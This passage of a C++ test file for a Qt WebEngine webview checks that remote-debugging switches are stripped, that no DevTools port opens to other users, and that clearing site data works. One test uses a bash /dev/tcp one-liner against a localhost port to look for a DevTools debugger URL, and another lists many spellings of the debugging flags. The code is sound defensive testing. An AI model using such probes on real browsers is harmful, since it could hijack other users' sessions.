        const QString ask = QStringLiteral("exec 3<>/dev/tcp/127.0.0.1/%1 || exit 0; printf 'GET /json/list HTTP/1.1\\r\\nHost: 127.0.0.1\\r\\nConnection: close\\r\\n\\r\\n' >&3; "
                                           "timeout 10 cat <&3")
                                .arg(port);
        const auto [program, arguments] = tallisk::test::asOtherUser({QStringLiteral("bash"), QStringLiteral("-c"), ask});
        QProcess other;
        other.setProcessChannelMode(QProcess::MergedChannels);
        other.start(program, arguments);
        // The engine answers on this thread: its loop runs while the other process waits.
        ASSERT_TRUE(waitUntil([&] { return other.state() == QProcess::NotRunning; }, kViewMs, 0));
        const QString heard = QString::fromLocal8Bit(other.readAll());
        EXPECT_FALSE(heard.contains(QLatin1String("webSocketDebuggerUrl")) || heard.contains(QLatin1String("Mine"))) << port << heard.toStdString();
    }
    runTask(controller.dispose(), kViewMs, 0);
}

// The engine's debugging switches leave its flags and the arguments in every spelling the
// engine reads; everything else stays as it was given.
TEST(WebEngineDebugging, TheStartScrubTakesEverySpellingOfTheSwitches)
{
    const struct {
        const char* flags;
        const char* left;
    } cases[] = {
        {"--disable-gpu --remote-debugging-port=9222", "--disable-gpu"},
        {"-remote-debugging-port=9222 --disable-gpu", "--disable-gpu"},
        {"--remote-debugging-pipe --remote-debugging-address=0.0.0.0 --remote-allow-origins=*", ""},
        {"\"--remote-debugging-port=1\"\t--lang=de  '--remote-debugging-io-pipes=3,4'", "--lang=de"},
        {"--remote-\\debugging-port=1 --REMOTE-DEBUGGING-PORT=2 --js-flags=\"--x --y\"", "--js-flags=\"--x --y\""},
        {"\"--user-agent=a --remote-debugging-port=3 b\"", "\"--user-agent=a b\""},
    };
    const QByteArray saved = qgetenv("QTWEBENGINE_CHROMIUM_FLAGS");
    for (const auto& c : cases) {
        qputenv("QTWEBENGINE_CHROMIUM_FLAGS", c.flags);
        qputenv("QTWEBENGINE_REMOTE_DEBUGGING", "127.0.0.1:9222");
        QByteArray program("tallisk"), port("--remote-debugging-port=9"), file("notes.html"), pipe("-remote-debugging-pipe");
        char* argv[] = {program.data(), port.data(), file.data(), pipe.data(), nullptr};
        int argc = 4;
        scrubEngineStartup(argc, argv);
        EXPECT_EQ(qgetenv("QTWEBENGINE_CHROMIUM_FLAGS"), QByteArray(c.left)) << c.flags;
        EXPECT_FALSE(qEnvironmentVariableIsSet("QTWEBENGINE_REMOTE_DEBUGGING"));
        ASSERT_EQ(argc, 2);
        EXPECT_STREQ(argv[1], "notes.html");
        EXPECT_EQ(argv[2], nullptr);
    }
    qputenv("QTWEBENGINE_CHROMIUM_FLAGS", saved);
}

// A port the engine is asked for, in its flags variable or in the program's arguments, never
// listens. The engine starts in a process of its own, with the switches given as a user would.
TEST(WebEngineDebugging, NoSwitchInTheFlagsOrArgumentsOpensAPort)
{
    QList<quint16> ports;
    for (int i = 0; i < 2; ++i) {
        QTcpServer probe;
        ASSERT_TRUE(probe.listen(QHostAddress::LocalHost, 0));
        ports << probe.serverPort();
    }
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    environment.insert(QStringLiteral("TALLISK_DEBUGGING_SWITCH_CHILD"), QStringLiteral("%1,%2").arg(ports[0]).arg(ports[1]));
    environment.insert(QStringLiteral("QTWEBENGINE_CHROMIUM_FLAGS"),
                       QStringLiteral("--disable-gpu --remote-debugging-port=%1 --remote-allow-origins=* --remote-debugging-address=127.0.0.1").arg(ports[0]));
    QProcess child;
    child.setProcessEnvironment(environment);
    child.setProcessChannelMode(QProcess::MergedChannels);
    child.start(QCoreApplication::applicationFilePath(),
                {QStringLiteral("--gtest_filter=WebEngineDebuggingSwitchChild.*"), QStringLiteral("--remote-debugging-port=%1").arg(ports[1])});
    ASSERT_TRUE(child.waitForFinished(3 * kViewMs));
    const QString output = QString::fromLocal8Bit(child.readAll());
    EXPECT_EQ(child.exitCode(), 0) << output.toStdString();
    EXPECT_TRUE(output.contains(QLatin1String("[  PASSED  ] 1 test"))) << output.toStdString();
    EXPECT_FALSE(output.contains(QLatin1String("DevTools listening"))) << output.toStdString();
}

TEST(WebEngineDebuggingSwitchChild, ListensOnNoPortItWasAsked)
{
    const QString asked = qEnvironmentVariable("TALLISK_DEBUGGING_SWITCH_CHILD");
    if (asked.isEmpty())
        GTEST_SKIP() << "runs inside WebEngineDebugging.NoSwitchInTheFlagsOrArgumentsOpensAPort";
    tallisk::test::prepareWebEngineForTests();
    tallisk::test::LoopbackHttpServer server;
    WebviewController controller;
    openAPageAndAskItInProcess(controller, server);
    if (::testing::Test::HasFatalFailure())
        return;
    for (const QString& port : asked.split(u',')) {
        QTcpSocket socket;
        socket.connectToHost(QHostAddress::LocalHost, port.toUShort());
        ASSERT_TRUE(waitUntil([&] { return socket.state() == QAbstractSocket::ConnectedState || socket.state() == QAbstractSocket::UnconnectedState; },
                              kViewMs, 0));
        EXPECT_EQ(socket.state(), QAbstractSocket::UnconnectedState) << port.toStdString();
    }
    QList<quint16> listening = listeningPortsOfThisProcess();
    listening.removeAll(server.port());
    EXPECT_EQ(listening, QList<quint16>()) << asked.toStdString();
    runTask(controller.dispose(), kViewMs, 0);
}

// Site data an earlier run of the engine stored goes with "Cookies and site data" too, however
// the engine's databases keep it on disk by then (a restart writes local storage into tables
// whose keys share their prefixes and are compressed). Each run is a process of its own over one
// data folder: one stores for several sites, one restarts over them and finds them kept, one
// clears with no page of those sites loaded, and the last finds nothing of them, while another
// profile's site keeps its own.
TEST(WebEngineSiteData, ClearingTakesWhatEarlierRunsStored)
{
    QTemporaryDir data;
    ASSERT_TRUE(data.isValid());
    // Sites of one host on several ports: their keys share most of their text.
    std::vector<std::unique_ptr<tallisk::test::LoopbackHttpServer>> sites;
    QStringList ports;
    for (int i = 0; i < 6; ++i) {
        auto& site = sites.emplace_back(std::make_unique<tallisk::test::LoopbackHttpServer>());
        site->route(QStringLiteral("GET"), QStringLiteral("/page"), HttpReply::text(200, "<!doctype html><title>S</title>", "text/html"));
        ports << QString::number(site->port());
    }
    for (const QString& step : QStringList{QStringLiteral("store"), QStringLiteral("kept"), QStringLiteral("clear"), QStringLiteral("cleared")}) {
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        environment.insert(QStringLiteral("XDG_DATA_HOME"), data.path());
        environment.insert(QStringLiteral("TALLISK_SITE_DATA_CHILD"), step);
        environment.insert(QStringLiteral("TALLISK_SITE_DATA_PORTS"), ports.join(u','));
        QProcess child;
        child.setProcessEnvironment(environment);
        child.setProcessChannelMode(QProcess::MergedChannels);
        child.start(QCoreApplication::applicationFilePath(), {QStringLiteral("--gtest_filter=WebEngineSiteDataChild.*")});
        // The sites answer on this thread's loop.
        ASSERT_TRUE(waitUntil([&] { return child.state() == QProcess::NotRunning; }, 4 * kViewMs, 0)) << step.toStdString();
        const QString output = QString::fromLocal8Bit(child.readAll());
        EXPECT_EQ(child.exitCode(), 0) << step.toStdString() << output.toStdString();
        ASSERT_TRUE(output.contains(QLatin1String("[  PASSED  ] 1 test"))) << step.toStdString() << output.toStdString();
    }
}

TEST(WebEngineSiteDataChild, StoresFindsOrClears)
{
    const QString step = qEnvironmentVariable("TALLISK_SITE_DATA_CHILD");
    if (step.isEmpty())
        GTEST_SKIP() << "runs inside WebEngineSiteData.ClearingTakesWhatEarlierRunsStored";
    tallisk::test::prepareWebEngineForTests();
    const QString profileName = QStringLiteral("earlier-runs");
    if (step == QLatin1String("clear")) {
        runTask(webviewPlugin().invoke(QStringLiteral("clearBrowsingData"), Json{{"profileName", profileName}, {"cookies", true}}), kViewMs, 0);
        return;
    }
    // Every site keeps local storage, more than the engine holds in memory before it writes its
    // tables; the first keeps an IndexedDB database too.
    const QString storeLocal = QStringLiteral("localStorage.setItem('k', 'kept'); localStorage.setItem('bulk', 'b'.repeat(60000)); 'stored'");
    const QString storeDatabase = QStringLiteral(
        "new Promise(function (done) { var open = indexedDB.open('notes', 1);"
        " open.onupgradeneeded = function () { open.result.createObjectStore('s'); };"
        " open.onsuccess = function () { open.result.close(); done('stored'); }; })");
    // Only the first touches IndexedDB: asking it for its databases makes the engine a folder.
    const QString readLocal = QStringLiteral("String(localStorage.getItem('k')) + ','");
    const QString readBoth = QStringLiteral(
        "indexedDB.databases().then(function (list) { return String(localStorage.getItem('k')) + ',' + list.map(function (d) { return d.name; }).join('+'); })");
    const QStringList ports = qEnvironmentVariable("TALLISK_SITE_DATA_PORTS").split(u',');
    // Another profile's site keeps its data through the clear.
    const QString otherProfile = QStringLiteral("another-profile");
    QList<std::pair<QString, qsizetype>> visits;
    for (qsizetype i = 0; i < ports.size(); ++i)
        visits.append({profileName, i});
    visits.append({otherProfile, 0});
    for (const auto& [profile, i] : visits) {
        WebviewController controller;
        controller.profileName = profile;
        bool loaded = false;
        QObject::connect(&controller, &WebviewController::loadingStateChanged, &controller,
                         [&](LoadingState state) { loaded = state == LoadingState::navigationCompleted; });
        runTask(controller.initialize(), kViewMs, 0);
        runTask(controller.loadUrl(QStringLiteral("http://127.0.0.1:%1/page").arg(ports[i])), kViewMs, 0);
        ASSERT_TRUE(waitUntil([&] { return loaded; }, kViewMs, 0)) << ports[i].toStdString();
        auto evaluate = [&](const QString& expression) {
            return runTask(controller.callDevTools(QStringLiteral("Runtime.evaluate"),
                                                   Json{{"expression", expression.toStdString()}, {"awaitPromise", true}, {"returnByValue", true}}),
                           kViewMs, 0)["result"]["value"];
        };
        if (step == QLatin1String("store")) {
            EXPECT_EQ(evaluate(storeLocal), Json("stored"));
            if (i == 0 && profile == profileName)
                EXPECT_EQ(evaluate(storeDatabase), Json("stored"));
        } else if (profile == otherProfile) {
            EXPECT_EQ(evaluate(readLocal), Json("kept,")) << step.toStdString() << " in the other profile";
        } else {
            const char* expected = step == QLatin1String("cleared") ? "null," : i == 0 ? "kept,notes" : "kept,";
            EXPECT_EQ(evaluate(i == 0 ? readBoth : readLocal), Json(expected)) << step.toStdString() << " on site " << i;
        }
        runTask(controller.dispose(), kViewMs, 0);
    }
}

TEST(WebviewCookieForm, ReadsAndWritesTheNativeMap)
{
    WebviewCookie session{QStringLiteral("a"), QStringLiteral("1"), QStringLiteral(".x.test"), QStringLiteral("/"), std::nullopt,
                          true, false, WebviewCookieSameSite::strict};
    const Json native = WebviewController::cookieToNative(session);
    EXPECT_EQ(native["expires"], Json(-1.0));
    EXPECT_EQ(WebviewController::cookieFromNative(native), session);

    WebviewCookie timed = session;
    timed.expires = QDateTime::fromMSecsSinceEpoch(1500, Qt::UTC);
    EXPECT_EQ(WebviewController::cookieToNative(timed)["expires"], Json(1.5));
    EXPECT_EQ(WebviewController::cookieFromNative(WebviewController::cookieToNative(timed)).expires, timed.expires);

    Json odd = native;
    odd["sameSite"] = 7;
    EXPECT_EQ(WebviewController::cookieFromNative(odd).sameSite, WebviewCookieSameSite::lax);
    for (const char* key : {"name", "expires", "isSecure", "sameSite"}) {
        Json broken = native;
        broken[key] = "wrong";
        if (std::string(key) == "name")
            broken[key] = 5;
        EXPECT_THROW(WebviewController::cookieFromNative(broken), JsonTypeError) << key;
    }
}

TEST(WebviewEvents, UnknownNumbersReadAsUnknown)
{
    EXPECT_EQ(webErrorStatusOf(25), WebErrorStatus::unknown);
    EXPECT_EQ(webErrorStatusOf(-1), WebErrorStatus::unknown);
    EXPECT_EQ(webErrorStatusName(webErrorStatusOf(13)), QStringLiteral("hostNameNotResolved"));
    EXPECT_EQ(webviewCursorByName(QStringLiteral("text")), Qt::IBeamCursor);
    EXPECT_EQ(webviewCursorByName(QStringLiteral("nonsense")), Qt::ArrowCursor);
}

} // namespace
